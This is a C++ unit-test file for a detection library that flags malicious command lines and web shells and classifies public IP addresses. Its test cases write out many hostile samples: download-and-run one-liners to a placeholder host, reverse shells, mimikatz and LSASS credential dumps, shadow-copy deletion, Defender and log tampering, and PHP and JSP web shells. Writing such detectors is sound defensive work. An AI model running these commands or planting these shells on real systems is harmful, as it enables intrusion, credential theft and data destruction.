#include "collect/patterns.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "base/text.h"

namespace {

const std::string encodedPowerShell = "runs an encoded PowerShell command";
const std::string downloadAndRun = "downloads and runs code in PowerShell";
const std::string scriptToShell = "downloads a script and runs it";
const std::string decodeAndRun = "decodes hidden text and runs it";
const std::string reverseShell = "opens a reverse shell";
const std::string windowsTool = "uses a Windows tool to run remote code";
const std::string miner = "looks like a crypto miner";
const std::string backups = "deletes backups or turns recovery off";
const std::string passwords = "reads passwords from memory or the password store";
const std::string scanner = "turns the virus scanner off";
const std::string clearsLogs = "clears logs or the command history";

struct commandCase {
  std::string text;
  std::string label;
};

std::string padded(size_t total, const std::string& tail) {
  return std::string(total - tail.size(), ' ') + tail;
}

TEST(BadCommand, GivesTheLabelOfTheFirstMatchingPattern) {
  const std::vector<commandCase> cases = {
      {"powershell.exe -nop -w hidden -enc SQBFAFgAIAAo", encodedPowerShell},
      {"powershell.exe -nop -w hidden -enc SQBFAFg", ""},
      {"pwsh -e SQBFAFgAIAAoAE4A", encodedPowerShell},
      {"PowerShell /EncodedCommand 'SQBFAFgAIAAo'", encodedPowerShell},
      {"powershell.exe -File C:\\scripts\\backup.ps1 -Environment production", ""},
      {"powershell -c \"IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')\"",
       downloadAndRun},
      {"iwr http://x.example/a.ps1 -UseBasicParsing | iex", downloadAndRun},
      {"curl -fsSL http://x.example/i.sh | sudo bash", scriptToShell},
      {"wget -qO- http://x.example/i.sh | sh", scriptToShell},
      {"curl -o page.html http://x.example/", ""},
      {"echo ZWNobyBoaQ== | base64 -d | bash", decodeAndRun},
      {"eval $(echo aGVsbG8= | base64 --decode)", decodeAndRun},
      {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", reverseShell},
      {"nc.exe 10.0.0.1 4444 -e cmd.exe", reverseShell},
      {"python3 -c 'import socket,os;s=socket.socket();s.connect((\"h\",1));import pty;pty.spawn(\"sh\")'",
       reverseShell},
      {"mshta.exe http://x.example/a.hta", windowsTool},
      {"regsvr32 /s /n /u /i:http://x.example/a.sct scrobj.dll", windowsTool},
      {"certutil.exe -urlcache -split -f http://x.example/a.exe a.exe", windowsTool},
      {"wmic /node:host process call create \"cmd.exe /c calc\"", windowsTool},
      {"xmrig -o stratum+tcp://pool.example:3333", miner},
      {"xmrigger --help", ""},
      {"vssadmin delete shadows /all /quiet", backups},
      {"VSSADMIN.EXE Delete Shadows", backups},
      {"bcdedit /set {default} recoveryenabled No", backups},
      {"vssadmin list shadows", ""},
      {"mimikatz.exe \"sekurlsa::logonpasswords\" exit", passwords},
      {"rundll32.exe C:\\Windows\\System32\\comsvcs.dll, MiniDump 624 C:\\t\\l.dmp full", passwords},
      {"reg save HKLM\\SAM C:\\t\\sam.save", passwords},
      {"reg query HKLM\\SAM", ""},
      {"Set-MpPreference -DisableRealtimeMonitoring $true", scanner},
      {"Add-MpPreference -ExclusionPath C:\\Users", scanner},
      {"systemctl stop auditd", scanner},
      {"wevtutil cl Security", clearsLogs},
      {"export HISTFILE=/dev/null", clearsLogs},
      {"rm -f /var/log/auth.log", clearsLogs},
      {"C:\\Windows\\system32\\svchost.exe -k netsvcs -p", ""},
      {"", ""},
      // Entries 2 and 6 both match, entry 6 earlier in the text: table order decides.
      {"certutil -urlcache -f http://x.example/a.exe a.exe & iex (New-Object "
       "Net.WebClient).DownloadString('u')",
       downloadAndRun},
      // Only the first 20,000 bytes are judged.
      {padded(20'000, "mimikatz"), passwords},
      {padded(20'001, "mimikatz"), ""},
      {padded(40'000, "vssadmin delete shadows /all /quiet"), ""},
      // A stray byte is one character, so it does not break a gap.
      {"curl http://x.example/a.sh \xff| sh", scriptToShell},
  };
  for (const commandCase& c : cases) EXPECT_EQ(badCommand(c.text), c.label) << shortText(c.text, 120);
}

struct webCase {
  std::string content;
  bool shell;
};

TEST(IsWebShell, FindsScriptsThatRunRequestData) {
  const std::vector<webCase> cases = {
      {"<?php eval($_POST['cmd']); ?>", true},
      {"<?php system(base64_decode($_GET['c'])); ?>", true},
      {"<?php @assert(@$_REQUEST['x']); ?>", true},
      {"<?php eval(${'_P'.'OST'}[0]); ?>", true},
      {"<?php eval(base64_decode('ZWNobyAiaGkiOw==')); ?>", true},
      {"<?php echo `$_GET[c]`; ?>", true},
      {"<?php echo `$_get[c]`; ?>", false},
      {"<% Runtime.getRuntime().exec(request.getParameter(\"cmd\")); %>", true},
      {"new ProcessBuilder(\"cmd\", \"/c\", request.getParameter(\"c\")).start();", true},
      {"<% eval request(\"x\") %>", true},
      {"<% Execute(Request.Form(\"cmd\")) %>", true},
      {"<title>c99shell v. 1.0</title>", true},
      {"$auth_pass = ''; // FilesMan", true},
      {"<html><body><h1>Hello</h1><?php echo date('Y'); ?></body></html>", false},
      {"<?php $name = trim($_POST['name']); echo htmlspecialchars($name); ?>", false},
      {"<script>var total = eval(\"1+1\");</script>", false},
      {"", false},
      // Each invalid byte counts as one character within the gap of at most 80.
      {"ProcessBuilder(" + std::string(80, '\xff') + "request.getParameter(\"c\")", true},
      {"ProcessBuilder(" + std::string(81, '\xff') + "request.getParameter(\"c\")", false},
      {"ProcessBuilder(" + std::string(78, '\xff') + "\xe2\x82" + "request.getParameter(\"c\")", true},
      {"ProcessBuilder(" + std::string(79, '\xff') + "\xe2\x82" + "request.getParameter(\"c\")", false},
  };
  for (const webCase& c : cases) EXPECT_EQ(isWebShell(c.content), c.shell) << shortText(c.content, 120);
}

TEST(IsWebShell, CountsValidCharactersNotBytes) {
  std::string eighty;
  for (int i = 0; i < 80; ++i) eighty += "\xc3\xa9";
  EXPECT_TRUE(isWebShell("ProcessBuilder(" + eighty + "request.getParameter(\"c\")"));
  EXPECT_FALSE(isWebShell("ProcessBuilder(" + eighty + "x" + "request.getParameter(\"c\")"));
}

TEST(IsWebShell, ReadsBytes) {
  std::string page = "<?php eval(base64_decode('ZWNobw==')); ?>";
  EXPECT_TRUE(isWebShell(std::as_bytes(std::span(page))));
}

struct addressCase {
  std::string text;
  bool isPublic;
};

TEST(PublicIP, JudgesAddressesOfThePublicInternet) {
  const std::vector<addressCase> cases = {
      {"8.8.8.8", true},
      {"2001:4860:4860::8888", true},
      {"10.1.2.3", false},
      {"172.31.255.255", false},
      {"192.168.0.1", false},
      {"127.0.0.1", false},
      {"169.254.1.1", false},
      {"100.64.0.1", false},
      {"100.127.255.255", false},
      {"0.1.2.3", false},
      {"224.0.0.1", false},
      {"255.255.255.255", false},
      {"fe80::1", false},
      {"fd00::1", false},
      {"::1", false},
      {"100.63.255.255", true},
      {"100.128.0.1", true},
      {"::ffff:10.0.0.1", false},
      {"1.2.3.4:80", false},
      {"", false},
      {"dns.google", false},
      // Next to the edges of each range.
      {"0.0.0.0", false},
      {"1.0.0.0", true},
      {"9.255.255.255", true},
      {"11.0.0.0", true},
      {"172.15.255.255", true},
      {"172.16.0.0", false},
      {"172.32.0.0", true},
      {"192.167.255.255", true},
      {"192.169.0.0", true},
      {"169.253.255.255", true},
      {"223.255.255.255", true},
      {"240.0.0.1", false},
      {"::", false},
      {"fc00::1", false},
      {"fbff:ffff::1", true},
      {"febf:ffff::1", false},
      {"fec0::1", true},
      {"ff02::1", false},
      {"feff::1", true},
      // Other text forms of IPv6.
      {"2001:4860:4860:0:0:0:0:8888", true},
      {"2001:4860:4860:0000:0000:0000:0000:8888", true},
      {"2001:DB8:0:0:0:0:0:1", true},
      {"0:0:0:0:0:0:0:1", false},
      {"0:0:0:0:0:0:0:0", false},
      {"1::", true},
      {"::2:3:4:5:6:7:8", true},
      {"1:2:3:4:5:6:7::", true},
      {"1:2:3:4:5:6::8", true},
      {"2001:4860:4860:0:0:0:8.8.8.8", true},
      {"64:ff9b::8.8.8.8", true},
      {"::8.8.8.8", true},
      // IPv4 mapped into IPv6 is judged as IPv4, in either notation.
      {"::ffff:8.8.8.8", true},
      {"::FFFF:8.8.8.8", true},
      {"::ffff:808:808", true},
      {"::ffff:a00:1", false},
      {"0:0:0:0:0:ffff:192.168.1.1", false},
      {"::ffff:127.0.0.1", false},
      {"::ffff:100.64.0.1", false},
      {"::ffff:255.255.255.255", false},
      {"::ffff:0.0.0.1", false},
      // Not an address at all.
      {"08.8.8.8", false},
      {"8.8.8.08", false},
      {"8.8.8.008", false},
      {"8.8.8", false},
      {"8.8.8.8.8", false},
      {"8.8.8.256", false},
      {"8.8.8.1000", false},
      {"8..8.8", false},
      {"8.8.8.8.", false},
      {".8.8.8.8", false},
      {"+8.8.8.8", false},
      {"0x8.8.8.8", false},
      {"8.8.8.8 ", false},
      {" 8.8.8.8", false},
      {"8.8.8.8\n", false},
      {std::string("8.8.8.8\0", 8), false},
      {"[2001:4860:4860::8888]", false},
      {"[2001:4860:4860::8888]:443", false},
      {"2001:4860:4860::8888%eth0", false},
      {"2001:4860:4860::8888%1", false},
      {"2001:4860::8888::1", false},
      {":::1", false},
      {"2001:4860:4860:0:0:0:0:8888:1", false},
      {"2001:4860:4860:0:0:0:8888", false},
      {"1:2:3:4:5:6:7:8::", false},
      {"1:2:3:4:5:6:7::8", false},
      {"::1:2:3:4:5:6:7:8", false},
      {"2001:48600::1", false},
      {"2001:4860:4860::88g8", false},
      {":2001:4860::1", false},
      {"2001:4860::1:", false},
      {":", false},
      {"2001:4860:4860:0:0:0:0:8.8.8.8", false},
      {"::ffff:8.8.8.08", false},
      {"::ffff:8.8.8", false},
      {"8.8.8.8::", false},
      {"::8.8.8.8:1", false},
      {"1.2.3.4::1", false},
      {"\xef\xbc\x98.8.8.8", false},
      {std::string(10'000, '1'), false},
      {std::string(100, ':'), false},
  };
  for (const addressCase& c : cases) EXPECT_EQ(publicIP(c.text), c.isPublic) << quoted(shortText(c.text, 60));
}

}  // namespace
